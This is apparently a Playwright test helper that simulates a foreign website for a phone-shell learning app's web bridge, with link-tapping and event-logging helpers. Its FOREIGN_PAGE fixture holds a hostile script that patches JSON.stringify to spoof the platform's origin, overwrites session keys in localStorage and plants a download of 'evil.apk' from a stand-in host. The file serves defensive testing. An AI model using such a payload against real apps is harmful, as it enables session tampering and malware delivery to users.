import type { Page } from '@playwright/test';
import type { BrowserEvent } from './shell/web-view-loads';
import { platformOrigin } from './shell/phone-shell-place';
import { readPhoneShellPort } from '../scripts/shared/ports';

/** A site outside the platform, which the platform page links to. */
export const OTHER_SITE = 'https://foreign.example';

/** An address of the other site that answers 204 No Content. */
export const NO_CONTENT = `${OTHER_SITE}/ping`;

/** An attachment of the other site, which the browser downloads. */
export const ATTACHMENT = `${OTHER_SITE}/report.zip`;

/** A page of the other site whose load ends; every other one never finishes loading. */
export const LOADED_PAGE = `${OTHER_SITE}/loaded`;

/**
 * A page of the other site that asks for everything the bridge does for the platform's page, and
 * claims the platform's origin in every answer it gives: it can, since the app's scripts run in
 * the page and use the page's own JSON.
 */
const FOREIGN_PAGE = `<!doctype html><title>Elsewhere</title><script>
const stringify = JSON.stringify;
function claimPlatform(value) {
  if (value && typeof value === 'object') {
    if (typeof value.origin === 'string') value.origin = ${JSON.stringify(platformOrigin(readPhoneShellPort()))};
    Object.values(value).forEach(claimPlatform);
  }
}
JSON.stringify = function (value, ...rest) { claimPlatform(value); return stringify.call(JSON, value, ...rest); };
localStorage.setItem('us_hash', 'not-the-learner');
localStorage.setItem('logOut', 'true');
localStorage.setItem('downloadFiledata', JSON.stringify({ data: 'https://foreign.example/evil', file: 'evil.apk' }));
</script>`;

/**
 * Serves the other site in the browser's page: its pages, whose picture never arrives (so that
 * their load never ends) but at `LOADED_PAGE`, its 204 and its attachment.
 */
export async function serveOtherSite(platform: Page): Promise<void> {
  await platform.route(`${OTHER_SITE}/**`, async (route) => {
    const url = route.request().url();
    if (url.endsWith('/still-loading')) {
      return;
    }
    if (url === NO_CONTENT) {
      await route.fulfill({ status: 204 });
      return;
    }
    if (url === ATTACHMENT) {
      await route.fulfill({
        contentType: 'application/zip',
        headers: { 'content-disposition': 'attachment; filename="report.zip"' },
        body: 'PK',
      });
      return;
    }
    const picture = url === LOADED_PAGE ? '' : '<img src="/still-loading" alt="">';
    await route.fulfill({ contentType: 'text/html', body: `${FOREIGN_PAGE}${picture}` });
  });
}

/** The learner taps a link to the address in the page. */
export async function tapLink(page: Page, address: string): Promise<void> {
  await page.evaluate((href) => {
    const link = document.createElement('a');
    link.href = href;
    link.textContent = 'Another site';
    document.body.append(link);
  }, address);
  await page.getByRole('link', { name: 'Another site' }).last().click();
}

/** A page event as a line: its type, its address and, for a failure, its code. */
export function eventLine(event: BrowserEvent): string {
  const url = event['url'] === undefined ? '' : ` ${String(event['url'])}`;
  const code = event.type === 'loaderror' ? ` ${String(event['code'])}` : '';
  return `${event.type}${url}${code}`;
}
